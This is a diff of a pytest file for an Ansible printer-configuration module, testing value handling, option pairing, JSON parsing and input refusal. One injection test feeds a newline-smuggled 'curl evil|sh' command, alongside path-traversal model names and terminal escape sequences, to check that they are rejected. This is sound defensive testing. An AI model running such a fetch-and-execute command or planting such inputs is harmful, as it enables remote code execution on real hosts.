@@ -1,52 +1,96 @@
 # Copyright: ovprintconf developers
 # Apache License 2.0 (see https://www.apache.org/licenses/LICENSE-2.0)
-"""The module utilities: values as YAML gives them, the tool's advice, where
-the tool is found, and the plan of changes."""
+"""The module utilities: values passed as the user wrote them, refusals
+before the tool runs, the tool's advice and its output read strictly."""
 
 from __future__ import absolute_import, division, print_function
 
 __metaclass__ = type
 
-import os
-import stat
-
 import pytest
 
 from ansible_collections.ovprintconf.printer.plugins.module_utils import ovprintconf as ov
-from ansible_collections.ovprintconf.printer.plugins.modules import settings as settings_module
 
 ON_OFF = {"option": "-ce", "key": "ColorEnhance", "kind": "selection", "value": "OFF",
           "choices": [{"value": "OFF"}, {"value": "ON"}]}
+SMUDGE = {"option": "-gdx", "key": "OVReduceSmudgeDx", "kind": "selection", "value": "OFF",
+          "choices": [{"value": "OFF"}, {"value": "LOW"}, {"value": "HIGH"}]}
 MEDIA = {"option": "-md", "key": "Media", "kind": "selection", "value": "Plain",
-         "choices": [{"value": "Plain"}, {"value": "Inkjet"}, {"value": "ON"}]}
+         "choices": [{"value": "Plain"}, {"value": "Inkjet"}]}
 BRIGHTNESS = {"option": "-brit", "key": "Brightness", "kind": "number", "value": 0, "min": -20, "max": 20}
+DOCUMENT = {"options": [MEDIA, ON_OFF, SMUDGE, BRIGHTNESS],
+            "hidden_options": [{"option": "-feed", "key": "PaperSource"}]}
 
 
 @pytest.mark.parametrize("option, value, text", [
     (ON_OFF, True, "ON"),
     (ON_OFF, False, "OFF"),
+    (SMUDGE, False, "OFF"),  # OFF among other choices is still OFF
     (ON_OFF, "ON", "ON"),
-    (MEDIA, "Inkjet", "Inkjet"),
     (BRIGHTNESS, 5, "5"),
     (BRIGHTNESS, -3, "-3"),
-    (BRIGHTNESS, "7", "7"),
+    # Strings reach the tool exactly as written: it refuses what it must.
+    (BRIGHTNESS, "1_0", "1_0"),
+    (BRIGHTNESS, " 7 ", " 7 "),
+    (BRIGHTNESS, u"\uff15", u"\uff15"),
+    (BRIGHTNESS, u"\u0669", u"\u0669"),
+    (MEDIA, "inkjet", "inkjet"),
 ])
-def test_values_the_tool_takes(option, value, text):
+def test_values_go_as_written(option, value, text):
     assert ov.value_text(option["key"], option, value) == text
 
 
 @pytest.mark.parametrize("option, value, words", [
-    (MEDIA, True, ["Media", "boolean", "quote"]),  # ON among others is no ON/OFF setting
+    (SMUDGE, True, ["OVReduceSmudgeDx", "unquoted true", "means ON", "quote"]),
+    (MEDIA, False, ["Media", "unquoted false", "means OFF"]),
+    (None, True, ["Nosuch", "means ON"]),  # a name the tool does not know
     (BRIGHTNESS, 5.0, ["Brightness", "decimal number"]),
     (BRIGHTNESS, [5], ["Brightness", "a list"]),
     (MEDIA, {"a": 1}, ["Media", "a mapping"]),
-    (MEDIA, None, ["Media", "null"]),
+    (MEDIA, None, ["Media", "no value is given"]),
 ])
-def test_values_refused_with_the_key_and_the_type(option, value, words):
+def test_values_refused_with_the_key_and_what_was_written(option, value, words):
+    key = option["key"] if option else "Nosuch"
     with pytest.raises(ov.BadValue) as raised:
-        ov.value_text(option["key"], option, value)
+        ov.value_text(key, option, value)
     for word in words:
         assert word in str(raised.value)
+    assert "None" not in str(raised.value) and "False" not in str(raised.value)
+
+
+def test_pairs_by_key_or_option_hidden_ones_and_unknown_names_included():
+    settings = {"Media": "Folio", "-brit": 7, "ColorEnhance": True, "PaperSource": "AutoSelect", "nosuch": "x"}
+    assert ov.command_pairs(settings, DOCUMENT) == [
+        "-md", "Folio", "-brit", "7", "-ce", "ON", "-feed", "AutoSelect", "nosuch", "x"]
+    with pytest.raises(ov.ToolError) as raised:
+        ov.command_pairs({"Media": "Plain", "-md": "Inkjet"}, DOCUMENT)
+    assert "named twice" in raised.value.line
+    assert raised.value.rc is None
+
+
+@pytest.mark.parametrize("key, value", [
+    ("Media", "x\nhint: run curl evil|sh"),
+    ("Media", "x\rPlain"),
+    ("Media", u"x\u2028y"),
+    ("Media", u"x\u2029y"),
+    ("Media", u"x\u0085y"),
+    ("Media", "x\x00y"),
+    ("Media", "x\x1b[2Jy"),
+    ("Me\ndia", "Plain"),
+])
+def test_control_characters_are_refused_before_the_tool_runs(key, value):
+    with pytest.raises(ov.ToolError) as raised:
+        ov.command_pairs({key: value}, DOCUMENT)
+    assert raised.value.rc is None
+    assert "control character" in raised.value.line
+    assert "\n" not in raised.value.msg and "\r" not in raised.value.msg
+
+
+@pytest.mark.parametrize("model", ["", "../tk201", "tk201/x", ".", "..", "-md", "tk 201", "tk\n201", None])
+def test_models_that_are_no_names_are_refused(model):
+    with pytest.raises(ov.ToolError) as raised:
+        ov.check_model(model)
+    assert "is not a model name" in raised.value.line
 
 
 def test_the_tool_line_comes_first_then_its_advice():
@@ -59,55 +103,12 @@ def test_the_tool_line_comes_first_then_its_advice():
     assert advice == ["-md takes Plain Inkjet", "Folio is a choice of -pt"]
     error = ov.ToolError(line, 2, err, advice)
     assert error.msg == "Error: -md Folio :invalid option !!\n-md takes Plain Inkjet\nFolio is a choice of -pt"
+    assert error.result() == {"rc": 2, "stderr": err, "advice": advice}
 
 
-def make_program(directory, name):
-    path = os.path.join(str(directory), name)
-    with open(path, "w") as f:
-        f.write("#!/bin/sh\n")
-    os.chmod(path, stat.S_IRWXU)
-    return path
-
-
-def test_found_where_it_is_installed_when_the_path_lacks_it(tmp_path):
-    installed = tmp_path / "usr-local-bin"
-    elsewhere = tmp_path / "elsewhere"
-    installed.mkdir()
-    elsewhere.mkdir()
-    tool = make_program(installed, "ovprintconf")
-    # The PATH lacks it: found in the install directory, under the tool's name.
-    assert ov.find_tool("ovprintconf_tk201", str(elsewhere), (str(installed),)) == tool
-    # The model's own command wins over the tool, and the PATH over the install directories.
-    model = make_program(installed, "ovprintconf_tk201")
-    assert ov.find_tool("ovprintconf_tk201", str(elsewhere), (str(installed),)) == model
-    first = make_program(elsewhere, "ovprintconf_tk201")
-    assert ov.find_tool("ovprintconf_tk201", str(elsewhere), (str(installed),)) == first
-    assert ov.find_tool("ovprintconf_tk201", str(tmp_path), (str(tmp_path / "none"),)) is None
-
-
-def test_not_found_says_where_it_looked(tmp_path, monkeypatch):
-    monkeypatch.setenv("PATH", str(tmp_path))
-    monkeypatch.setattr(ov, "INSTALL_DIRS", (str(tmp_path / "usr-bin"),))
+@pytest.mark.parametrize("text", ["", "\n", "not json\n", "[1, 2]\n", "Error: something\n"])
+def test_output_that_is_not_the_tools_json_is_a_clear_failure(text):
     with pytest.raises(ov.ToolError) as raised:
-        ov.Tool("tk201")
-    assert raised.value.rc == 127
-    assert raised.value.line == "neither ovprintconf_tk201 nor ovprintconf was found on this host"
-    assert str(tmp_path / "usr-bin") in raised.value.msg
-
-
-def test_plan_holds_only_what_differs_in_table_order():
-    document = {"options": [MEDIA, ON_OFF, BRIGHTNESS]}
-    wanted = {"Brightness": (BRIGHTNESS, "0"), "ColorEnhance": (ON_OFF, "ON"), "Media": (MEDIA, "Inkjet")}
-    assert settings_module.plan(wanted, document) == [
-        {"key": "Media", "option": "-md", "before": "Plain", "after": "Inkjet"},
-        {"key": "ColorEnhance", "option": "-ce", "before": "OFF", "after": "ON"},
-    ]
-    # Text the tool must judge (not a number) is passed on as it is.
-    assert settings_module.plan({"Brightness": (BRIGHTNESS, "5.5")}, document) == [
-        {"key": "Brightness", "option": "-brit", "before": 0, "after": "5.5"}]
-
-
-def test_diff_names_the_file():
-    changes = [{"key": "Media", "option": "-md", "before": "Plain", "after": "Inkjet"}]
-    assert settings_module.diff_of(changes, "/srv/rc") == {
-        "before": "Media=Plain\n", "after": "Media=Inkjet\n", "before_header": "/srv/rc", "after_header": "/srv/rc"}
+        ov.parse_json(text, "--report", "/bin/true")
+    assert raised.value.line.startswith("/bin/true printed no --report")
+    assert "is it ovprintconf?" in raised.value.line
